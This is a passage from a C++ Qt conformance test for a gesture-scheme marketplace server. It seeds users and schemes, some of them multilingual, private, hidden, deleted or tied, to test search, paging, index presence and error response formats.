            // milliseconds, and a whole number. Scripts can split on the tab.
            QCOMPARE(fields.size(), 4);
            QVERIFY(fields[1] == "active"_L1 || fields[1] == "blocked"_L1);
            QVERIFY(QDateTime::fromString(fields[2], Qt::ISODateWithMs).isValid());
            bool number = false;
            fields[3].toInt(&number);
            QVERIFY(number);
        }
        QVERIFY(result.out.contains(u"listed@example.com\tactive\t"_s));
    }

    // Must stay the last test, because it judges the answers recorded by checked() in the tests
    // before it. A recorded entry names the request and the body.
    void errorAnswersAreNeverJson() {
        BACKEND_OR_SKIP();
        QVERIFY2(m_jsonErrorBodies.isEmpty(), qPrintable(m_jsonErrorBodies.join(u'\n')));
    }

private:
    static constexpr int tieCount = 8;

    Answer searchGet(const MarketServer& market, const QByteArray& path) {
        httplib::Client client = market.client();
        // The path goes out byte for byte, as the row wrote it.
        client.set_url_encode(false);
        return checked(MarketServer::answer(client.Get(path.toStdString())),
                       "GET " + path.toStdString());
    }

    // On SQLite, the full-text index agrees with the schemes it was built from; on PostgreSQL
    // both indexes of the search are there.
    static void checkSearchIndex(const QString& database) {
        if (database.startsWith(u"sqlite:"_s)) {
            QCOMPARE(sqlColumn(database, u"INSERT INTO schemes_search (schemes_search) "
                                         "VALUES ('integrity-check')"_s),
                     QStringList());
        } else {
            QCOMPARE(sqlColumn(database, u"SELECT indexname FROM pg_indexes WHERE tablename = "
                                         "'search_texts' AND indexdef LIKE '%gin%' "
                                         "ORDER BY indexname"_s),
                     (QStringList{u"search_texts_short"_s, u"search_texts_trigrams"_s}));
        }
    }

    // The search's market of this backend, filled at the first call; null when that failed.
    MarketServer* searchMarket() {
        Backend& b = backend();
        if (!b.search) {
            b.search = std::make_unique<MarketServer>();
            const QString database = databaseOf(u"search"_s);
            if (database.isEmpty() || !b.search->start(database, relaxedLimits)) {
                qWarning("%s", qPrintable(b.search->error()));
                return nullptr;
            }
            if (!fillSearchMarket(*b.search)) {
                return nullptr;
            }
        }
        return b.search.get();
    }

    // The schemes searchFinds expects; the Tie schemes with likes and downloads that tie.
    bool fillSearchMarket(MarketServer& market) {
        Backend& b = backend();
        QString failure;
        const QString owner = signUp(market, u"search-owner@example.com"_s, u"pw"_s, &failure);
        const QString other = signUp(market, u"search-other@example.com"_s, u"pw"_s, &failure);
        const QString leaver = signUp(market, u"search-leaver@example.com"_s, u"pw"_s, &failure);
        if (owner.isEmpty() || other.isEmpty() || leaver.isEmpty()) {
            qWarning("%s", qPrintable(failure));
            return false;
        }
        b.tokens[u"search-owner"_s] = owner;
        int n = 0;
        bool stored = true;
        const auto upload = [&](const QString& token, const QString& name,
                                const QString& description, bool shared = true,
                                Json gestures = Json::array()) {
            ++n;
            const Answer answer = market.post(
                "/scheme/upload", schemeBody(uuidOf(0x300, n), name, shared, description, gestures),
                token);
            if (answer.status != 204) {
                qWarning("upload of %s: %d %s", qPrintable(name), answer.status,
                         answer.body.c_str());
                stored = false;
            }
            return uuidOf(0x300, n);
        };
        upload(owner, u"Äpfel und Birnen"_s, u"Obst für Linkshänder"_s);
        upload(owner, u"Workspace switcher"_s,
               u"Swipe up with three fingers to see every workspace"_s, true, someBindings());
        upload(owner, u"Привет мир"_s, u"Жесты для рабочего стола"_s);
        upload(owner, u"東京の地下鉄"_s, u"三本指で上にスワイプ"_s);
        upload(owner, u"Straße"_s, u"Σίσυφος"_s);
        upload(owner, u"Emoji party"_s, u"Fun with 🐍 and 🎉"_s);
        upload(owner, u"Fifty percent"_s, u"Saves 50% of the time"_s);
        upload(owner, u"Fifty apples"_s, u"50 apples a day"_s);
        upload(other, u"Other apples"_s, u"Green"_s);
        upload(owner, u"Snake a_b case"_s, u"Under_score names"_s);
        upload(owner, u"Axb plain"_s, u"Nothing in between"_s);
        upload(owner, u"Quote \"marks\""_s,
               u"Backslash \\ and star * and (paren) colon: caret ^ minus - OR NOT, bang!"_s);
        upload(owner, u"Either way"_s, u"either/or, c++ and a+b"_s);
        upload(owner, u"Private apples"_s, u"Mine"_s, false);
        const QString hidden = upload(owner, u"Hidden apples"_s, u"Taken out"_s);
        const QString deleted = upload(owner, u"Deleted apples"_s, u"Gone"_s);
        upload(leaver, u"Leaver apples"_s, u"Gone with the account"_s);
        upload(owner, u"Orchard before"_s, u"Words of old"_s);
        --n; // the same scheme again, updated
        upload(owner, u"Orchard after"_s, u"Fresh words"_s);
        // Likes and downloads that tie, so that ties are broken by the id.
        std::vector<QString> ties;
        for (int i = 0; i < tieCount; ++i) {
            ties.push_back(upload(owner, u"Tie %1 \u2663\u2663"_s.arg(i), u"A common tie word"_s));
        }
        for (int i = 0; i < tieCount; ++i) {
            const std::string path = ties[static_cast<std::size_t>(i)].toStdString();
            if (i % 3 == 0) {
                stored =
                    stored && market.get("/scheme/like/" + path + "/like", other).status == 204;
            }
            if (i % 2 == 0) {
                stored = stored && market.get("/scheme/download/" + path, other).status == 200;
            }
        }
        for (const QStringList& command :
             {QStringList{u"scheme"_s, u"hide"_s, hidden},
              QStringList{u"scheme"_s, u"delete"_s, deleted},
              QStringList{u"user"_s, u"delete"_s, u"search-leaver@example.com"_s}}) {
            const CommandResult result = market.admin(command);
            if (result.exitCode != 0) {
                qWarning("%s: %s", qPrintable(command.join(u' ')), qPrintable(result.err));
                stored = false;
            }
        }
        return stored;
    }

    // 100 shared schemes and 5 private ones, with likes and downloads spread so that many
    // entries tie.
    void seedHundred(const MarketServer& market) {
        // The checks in this helper leave just the helper when they fail, which is why paging()
        // asks for failures after the call. It needs a new database, since the names and addresses
        // are fixed.
        QString failure;
        const QString owner = signUp(market, u"pager@example.com"_s, u"pw"_s, &failure);
        QVERIFY2(!owner.isEmpty(), qPrintable(failure));
        std::vector<QString> likers;
        for (int k = 0; k < 4; ++k) {
            likers.push_back(signUp(market, u"liker%1@example.com"_s.arg(k), u"pw"_s, &failure));
            QVERIFY2(!likers.back().isEmpty(), qPrintable(failure));
        }
        for (int i = 0; i < 105; ++i) {
            // Makes i = 20, 41, 62, 83 and 104 private, which leaves exactly 100 of the 105
            // shared. The private ones are there to show that no market page contains them.
            const bool shared = i % 21 != 20;
            QCOMPARE(market
                         .post("/scheme/upload",
                               schemeBody(uuidOf(0x200, i), u"Paged %1"_s.arg(i), shared,
                                          u"Entry %1"_s.arg(i)),
                               owner)
                         .status,
                     204);
        }
        for (int i = 0; i < 105; ++i) {
            // Skips the private schemes, which the likers could not see and would get 404 for.
            if (i % 21 == 20) {
                continue;
            }
            const std::string uuid = uuidOf(0x200, i).toStdString();
            for (int k = 0; k < 4; ++k) {
                // Spreads the likes by remainders: for i = 0 the values 0, 3, 1 and 4 let k = 0
                // and k = 2 like it. Each scheme ends up with one or two likes, so the likes order
                // depends heavily on the tie rule.
                if ((i * 7 + k * 3) % 5 < 2) {
                    QCOMPARE(market.get("/scheme/like/" + uuid + "/like", likers[k]).status, 204);
                }
                // Gives each scheme up to two downloads by accounts: for i = 0 they come from k =
                // 0 and k = 1, for i = 2 from none.
                if ((i * 5 + k) % 7 < 2) {
                    QCOMPARE(market.get("/scheme/download/" + uuid, likers[k]).status, 200);
                }
            }
            // One more download without an account for every third scheme, so the totals run from
            // 0 to 3 and both ways of counting are used.
            if (i % 3 == 0) {
                QCOMPARE(market.get("/scheme/download/" + uuid).status, 200);
            }
        }
    }
};

QTEST_GUILESS_MAIN(TestMarketConformance)
#include "tst_market_conformance.moc"
